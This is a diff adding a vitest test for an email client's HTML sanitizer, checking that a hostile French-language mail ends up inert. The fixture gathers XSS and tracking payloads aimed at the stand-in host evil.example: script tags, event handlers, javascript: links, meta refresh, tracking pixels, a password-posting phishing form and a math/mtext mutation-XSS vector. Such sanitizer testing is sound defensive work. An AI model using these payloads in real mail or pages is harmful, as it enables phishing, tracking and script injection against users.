@@ -1,0 +1,65 @@
+// A hostile HTML mail stays inert once sanitized: nothing runs, nothing is fetched, nothing leads
+// the window elsewhere, and the readable text stays.
+
+import { afterEach, describe, expect, it } from "vitest";
+import { looksLikeHtml, sanitizeMail } from "../src/screens/mail/sanitize";
+
+const hostile = `<html><head><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">
+<style>body { background: url(https://evil.example/track.gif) }</style>
+<link rel="stylesheet" href="https://evil.example/x.css"></head>
+<body onload="window.__pwned = 1">
+<p>Bonjour <b>Camille</b>, voici le compte rendu de l'été.</p>
+<script>window.__pwned = 2</script>
+<img src="https://evil.example/pixel.gif?u=camille" onerror="window.__pwned = 3" width="1" height="1">
+<img srcset="https://evil.example/a.png 1x" src="cid:logo">
+<img src="data:image/png;base64,iVBORw0KGgo=" alt="logo">
+<a href="javascript:window.__pwned = 4">cliquez ici</a>
+<a href="https://evil.example/phish" target="_top" onclick="window.__pwned = 5">votre banque</a>
+<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Envoyer</button></form>
+<iframe src="https://evil.example/frame"></iframe>
+<svg><script>window.__pwned = 6</script><image href="https://evil.example/s.png"/></svg>
+<div style="background-image: url('https://evil.example/bg.png')" background="https://evil.example/bg2.png">fond</div>
+<video poster="https://evil.example/poster.png"></video>
+<math><mtext><img src=x onerror="window.__pwned = 7"></mtext></math>
+</body></html>`;
+
+describe("a hostile HTML mail", () => {
+  afterEach(() => {
+    delete (window as { __pwned?: number }).__pwned;
+    document.body.innerHTML = "";
+  });
+
+  it("keeps its text and runs or fetches nothing", async () => {
+    const { html, blockedImages } = sanitizeMail(hostile);
+    const box = document.createElement("div");
+    box.innerHTML = html;
+    document.body.append(box);
+    for (const a of box.querySelectorAll("a")) a.click();
+    await new Promise((r) => setTimeout(r, 20));
+
+    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
+    expect(box.textContent).toContain("Bonjour Camille, voici le compte rendu de l'été.");
+    expect(box.querySelectorAll("script, style, link, meta, base, form, input, button, iframe, svg, math, video").length).toBe(0);
+    for (const el of box.querySelectorAll("*")) {
+      for (const attr of el.getAttributeNames()) {
+        expect(attr.startsWith("on"), `${el.tagName} ${attr}`).toBe(false);
+        expect(["style", "srcset", "background", "poster", "action", "href", "target"]).not.toContain(attr);
+      }
+    }
+    // Nothing left names another address to fetch: only the inline picture keeps its source.
+    const sources = [...box.querySelectorAll("[src]")].map((e) => e.getAttribute("src"));
+    expect(sources).toEqual(["data:image/png;base64,iVBORw0KGgo="]);
+    expect(html).not.toMatch(/evil\.example\/(pixel|track|a\.png|bg|frame|x\.css|s\.png|poster)/);
+    expect(blockedImages).toBeGreaterThanOrEqual(2);
+    expect(box.querySelector("a[title='https://evil.example/phish']")?.textContent).toBe("votre banque");
+  });
+
+  it.each([
+    ["<p>Bonjour</p>", true],
+    ["Bonjour,\nà demain.", false],
+    ["3 < 4 et 5 > 2", false],
+    ["<div>x</div>", true],
+  ])("tells HTML from plain text: %j", (body, html) => {
+    expect(looksLikeHtml(body)).toBe(html);
+  });
+});
